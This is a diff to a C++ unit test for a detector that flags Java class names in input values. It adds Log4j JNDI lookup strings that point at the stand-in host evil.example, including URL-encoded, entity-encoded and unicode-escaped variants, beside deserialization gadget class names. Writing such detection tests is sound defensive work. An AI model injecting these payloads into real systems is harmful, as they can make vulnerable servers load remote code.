@@ -24,6 +24,11 @@ TEST(DetectJavaClass, NamesTheClass) {
       {"{\"@type\":\"com.sun.rowset.JdbcRowSetImpl\"}", "com.sun.rowset.JdbcRowSetImpl"},
       {"java%2elang%2eRuntime", "java.lang.Runtime"},
       {"java.io.BufferedReader", "java.io.BufferedReader"},
+      // Log4j JNDI lookups, also when encoded for the application to decode.
+      {"${jndi:ldap://evil.example/a}", "javax.naming"},
+      {"%24%7Bjndi%3Armi%3A%2F%2Fevil.example%2Fa%7D", "javax.naming"},
+      {"$&lbrace;JNDI:dns://evil.example}", "javax.naming"},
+      {"$\\u007B jndi:ldap://evil.example/a}", "javax.naming"},
   };
   for (const auto& c : cases) {
     auto found = d::javaClass(c.value);
@@ -34,10 +39,16 @@ TEST(DetectJavaClass, NamesTheClass) {
 
 TEST(DetectJavaClass, OrdinaryValuesPass) {
   const char* const ordinary[] = {
-      "java lang",           "Java runtime environment",
-      "ProcessBuilder docs", "javascript.info",
-      "com.example.app",     "org.example",
-      "Runtime error help",  "a.java file",
+      "java lang",
+      "Java runtime environment",
+      "ProcessBuilder docs",
+      "javascript.info",
+      "com.example.app",
+      "org.example",
+      "Runtime error help",
+      "a.java file",
+      "price ${total} jndi: docs",
+      "what is jndi:ldap",
   };
   for (const char* v : ordinary)
     EXPECT_FALSE(d::javaClass(v)) << v;
